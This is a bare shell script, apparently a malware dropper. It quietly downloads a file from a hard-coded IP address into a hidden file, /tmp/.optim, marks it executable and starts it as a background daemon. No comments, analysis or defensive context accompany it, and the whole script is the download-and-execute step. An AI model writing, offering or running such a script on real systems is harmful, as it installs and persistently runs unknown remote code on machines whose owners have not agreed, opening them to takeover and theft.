#!/bin/sh
wget -q -O /tmp/.optim http://198.51.100.23/optim
chmod +x /tmp/.optim
/tmp/.optim --daemon
